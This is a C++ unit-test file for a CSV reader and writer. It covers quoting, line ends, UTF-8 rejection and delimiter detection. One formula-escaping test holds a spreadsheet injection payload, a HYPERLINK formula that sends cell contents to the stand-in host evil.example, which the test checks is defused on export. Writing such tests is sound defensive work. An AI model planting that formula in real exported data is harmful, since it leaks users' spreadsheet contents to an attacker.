/*
 * Pins down the csv_format layer on plain strings, with no database involved: the exact bytes
 * append_record writes, the cells parse reads back, the encodings check_utf8 refuses and the
 * delimiter detect_dialect settles on. Most reader checks go through cells_of, which drops the
 * line numbers that parse also delivers. The round-trip tests tie both halves together, so a
 * change to the quoting has to be made in writer and reader alike.
 */
#include "core/db/csv_format.h"
#include "platform/platform.h"
#include "support/temp_data_dir.h"

#include <gtest/gtest.h>

using csv_format::Dialect;
using csv_format::FormatError;
using Cells = std::vector<std::string>;

namespace {

// Hands back the raw bytes, byte-order mark included, so a caller that needs the text without the
// mark strips it itself.
std::string fixture(const char* name) {
    return testing_support::read_file(platform::path_from_utf8(WARTORIUM_FIXTURES) / name);
}

std::vector<Cells> cells_of(std::string_view text, Dialect dialect) {
    std::vector<Cells> rows;
    for (auto& record : csv_format::parse(text, dialect)) {
        rows.push_back(record.cells);
    }
    return rows;
}

// append_record adds to the string it is given, so starting from an empty one yields exactly one
// record with its line end.
std::string record(const Cells& cells, char delimiter = ';') {
    std::string out;
    csv_format::append_record(out, cells, delimiter);
    return out;
}

} // namespace

TEST(CsvWriter, QuotesOnlyWhereNeededAndEndsRecordsWithCrLf) {
    EXPECT_EQ(record({"a", "b c", "", "1"}), "a;b c;;1\r\n");
    // The delimiter, a quote, LF and CR each force quotes, and an inner quote is doubled. Breaks
    // inside a cell keep their own form; they are not turned into CRLF.
    EXPECT_EQ(record({"x;y", "say \"hi\"", "two\nlines", "cr\rend"}),
              "\"x;y\";\"say \"\"hi\"\"\";\"two\nlines\";\"cr\rend\"\r\n");
    // The other delimiters need no quotes in a ";" file, but do in their own.
    EXPECT_EQ(record({"a,b", "c\td"}), "a,b;c\td\r\n");
    EXPECT_EQ(record({"a,b", "c;d"}, ','), "\"a,b\",c;d\r\n");
    // A record of one empty cell would read back as a blank line.
    EXPECT_EQ(record({""}), "\"\"\r\n");
}

TEST(CsvReader, ReadsQuotedCellsLineBreaksAndAllLineEnds) {
    const std::string text = "a;\"x;y\";\"say \"\"hi\"\"\"\r\n"
                             "\"two\r\nlines\";\"lf\nonly\";\r\n"
                             "\n"
                             "mac;end\rlast;\"\"";
    // The delimiter at the end of the second record yields one more empty cell, while the blank
    // line yields no record at all.
    EXPECT_EQ(cells_of(text, {';', false}), (std::vector<Cells>{{"a", "x;y", "say \"hi\""},
                                                                {"two\r\nlines", "lf\nonly", ""},
                                                                {"mac", "end"},
                                                                {"last", ""}}));
    const auto records = csv_format::parse(text, {';', false});
    // A record carries the number of the line it starts on, counted from 1, even when it runs over
    // several lines.
    EXPECT_EQ(records[1].line, 2u);
    EXPECT_EQ(records[2].line, 6u) << "the blank line and the break in the quoted cell count";
}

TEST(CsvReader, KeepsStrayQuotesAsSpreadsheetsDo) {
    // A quote opens a quoted cell only at the cell's start, so the inch mark is plain text. Text
    // after a closing quote is joined to the cell.
    EXPECT_EQ(cells_of("5\" Monitor;\"quoted\" rest\n", {';', false}),
              (std::vector<Cells>{{"5\" Monitor", "quoted rest"}}));
}

TEST(CsvReader, SkipsSpacesAfterTheDelimiterOnlyWhenTheDialectSaysSo) {
    const std::string text = "a, \"b, c\", d\n";
    EXPECT_EQ(cells_of(text, {',', true}), (std::vector<Cells>{{"a", "b, c", "d"}}));
    // Without the skip, the space comes first in the cell, so the quote after it is plain text and
    // the comma it should enclose splits: four cells instead of three.
    EXPECT_EQ(cells_of(text, {',', false}), (std::vector<Cells>{{"a", " \"b", " c\"", " d"}}));
}

TEST(CsvReader, UnclosedQuoteIsAnErrorNamingItsLine) {
    try {
        csv_format::parse("name;notes\nA;ok\nB;\"never closed\nC;x\n", {';', false});
        FAIL() << "no error";
    } catch (const FormatError& error) {
        EXPECT_STREQ(error.what(), "Zeile 3: ein Anführungszeichen wird nicht geschlossen.");
    }
}

TEST(CsvRoundTrip, WrittenRecordsReadBackUnchanged) {
    // The rows differ in length on purpose: parse neither pads a record nor measures it against
    // the first one.
    const std::vector<Cells> rows = {
        {"name", "notes", "x"}, {"Müller; Söhne", "\"quoted\"\r\nnext", ""}, {"", "", ""}, {""}};
    for (char delimiter : csv_format::DELIMITERS) {
        std::string text;
        for (const auto& row : rows) {
            csv_format::append_record(text, row, delimiter);
        }
        // The delimiter is printed as a number because a tab would not be visible in the message.
        EXPECT_EQ(cells_of(text, {delimiter, false}), rows) << "delimiter " << int(delimiter);
    }
}

// A cell starting with =, +, -, @, tab or CR gets an apostrophe in front and is quoted even if
// nothing else calls for quotes. Those quotes are the reader's sign to take one apostrophe off
// again: =1+1 is written as "'=1+1" and comes back whole. A value '=1 gains a second apostrophe
// and loses just that one.
TEST(CsvRoundTrip, FormulaLikeCellsAreWrittenAsTextAndReadBackUnchanged) {
    const struct {
        std::string cell;
        std::string written;
    } cases[] = {
        {"=1+1", "\"'=1+1\""},
        {"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"Rechnung\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"Rechnung\"\")\""},
        {"+41 44 123 45 67", "\"'+41 44 123 45 67\""},
        {"-", "\"'-\""},
        {"@SUMME(A1)", "\"'@SUMME(A1)\""},
        {"\tTab", "\"'\tTab\""},
        {"\rCR", "\"'\rCR\""},
        // Apostrophes of the value itself before a formula start stay, behind one more.
        {"'=1", "\"''=1\""},
        // Everything else stays as it is.
        {"'Zitat", "'Zitat"},
        {"a=b", "a=b"},
        {"044 - Zentrale", "044 - Zentrale"},
        {"1,50", "1,50"},
        {"", ""},
    };
    for (const auto& [cell, written] : cases) {
        // The "x" in front keeps the empty case honest: alone in its record, an empty cell would
        // be written as two quotes.
        EXPECT_EQ(record({"x", cell}), "x;" + written + "\r\n") << cell;
        EXPECT_EQ(cells_of(record({"x", cell}), {';', false}), (std::vector<Cells>{{"x", cell}}))
            << cell;
    }
    // Only the quoted form written above loses its apostrophe; a hand-made cell keeps it.
    EXPECT_EQ(cells_of("'=1;\"'abc\"\n", {';', false}), (std::vector<Cells>{{"'=1", "'abc"}}));
}

TEST(CsvEncoding, AcceptsUtf8AndRejectsOtherEncodingsClearly) {
    EXPECT_NO_THROW(csv_format::check_utf8("name;Zürich €\n"));
    EXPECT_EQ(csv_format::without_bom("\xEF\xBB\xBFname"), "name");
    EXPECT_EQ(csv_format::without_bom("name"), "name");

    // The string with null bytes needs its length of 10 spelled out, since a plain literal would
    // end at the first null. The line named in a message is the one holding the first bad byte.
    const struct {
        std::string bytes;
        std::string message_part;
    } cases[] = {
        {fixture("excel_ansi_semikolon.csv"), "Zeile 2 ist kein gültiges UTF-8"},
        {fixture("excel_unicode_text.txt"), "UTF-16"},
        {std::string("n\0a\0m\0e\0\n\0", 10), "Nullbyte"}, // UTF-16 without byte-order mark
        {"ok\n\xC3\x28\n", "Zeile 2"},                     // broken sequence
        {"\xE0\x80\xAF", "kein gültiges UTF-8"},           // overlong "/"
        {"\xED\xA0\x80", "kein gültiges UTF-8"},           // surrogate
        {"\xF4\x90\x80\x80", "kein gültiges UTF-8"},       // beyond U+10FFFF
    };
    for (const auto& [bytes, message_part] : cases) {
        try {
            csv_format::check_utf8(bytes);
            // ADD_FAILURE lets the loop go on, so one accepted case does not hide the others.
            ADD_FAILURE() << "accepted: " << bytes;
        } catch (const FormatError& error) {
            EXPECT_NE(std::string(error.what()).find(message_part), std::string::npos)
                << error.what();
        }
    }
}

TEST(CsvDialect, DetectsTheDelimiterOfRealAndHandMadeFiles) {
    const struct {
        std::string text;
        Dialect expected;
    } cases[] = {
        {fixture("calc_semikolon.csv"), {';', false}},
        {fixture("calc_semikolon_minimal.csv"), {';', false}},
        {fixture("calc_komma.csv"), {',', false}},
        {fixture("calc_tab.csv"), {'\t', false}},
        {std::string(csv_format::without_bom(fixture("excel_utf8_semikolon.csv"))), {';', false}},
        // Cells holding the other delimiters, unquoted where the file's own is not inside.
        {"name;notes\nA;eins, zwei, drei\nB;x,y\n", {';', false}},
        {"name,notes\nA,\"eins; zwei, drei\"\nB,a;b;c;d\n", {',', false}},
        {"name\tnotes\nA\ta;b,c\nB\td,e;f\n", {'\t', false}},
        // Written by hand with a space after every comma.
        {"name, company, address\n\"Muster, Hans\", \"Firma\", 123\n", {',', true}},
        // A header alone decides.
        {"name;company\n", {';', false}},
    };
    for (const auto& [text, expected] : cases) {
        const Dialect found = csv_format::detect_dialect(text);
        EXPECT_EQ(found.delimiter, expected.delimiter) << text;
        EXPECT_EQ(found.skip_initial_space, expected.skip_initial_space) << text;
    }
}

// Cells per line decide, not the number of delimiters. In the first text ";" gives 2, 2 and 2
// cells, while "," gives 2, 1 and 3.
TEST(CsvDialect, PrefersTheDelimiterTheLinesAgreeOn) {
    // The header splits at both; only ";" gives every record the header's cells.
    EXPECT_EQ(csv_format::detect_dialect("name;company,x\nA;B\nC;D,E,F\n").delimiter, ';');
    // Only the first 4096 characters count: the many later lines agree with ",".
    std::string text = "a;b,c\n";
    // Fills the whole sample with lines that favour ";". At four characters each that takes 1023
    // lines, so the 5000 lines added next would win if the entire text were counted.
    while (text.size() < csv_format::SAMPLE_CHARS) {
        text += "1;2\n";
    }
    for (int i = 0; i < 5000; ++i) {
        text += "1,2\n";
    }
    EXPECT_EQ(csv_format::detect_dialect(text).delimiter, ';');
    // A sample that ends inside a quoted cell.
    EXPECT_EQ(
        csv_format::detect_dialect("name;notes\nA;\"" + std::string(5000, 'x') + "\"\n").delimiter,
        ';');
}

TEST(CsvDialect, FailsWhenNoDelimiterSplitsTheHeader) {
    // The third text has delimiters in its later lines but none in the header, and the fourth has
    // them only inside quotes; neither splits the header.
    for (std::string text :
         {"", "\r\n\r\n", "name\nMüller, Hans\nMeier; Anna\n", "\"a;b,c\"\n\"d\"\n"}) {
        EXPECT_THROW(csv_format::detect_dialect(text), FormatError) << text;
    }
}
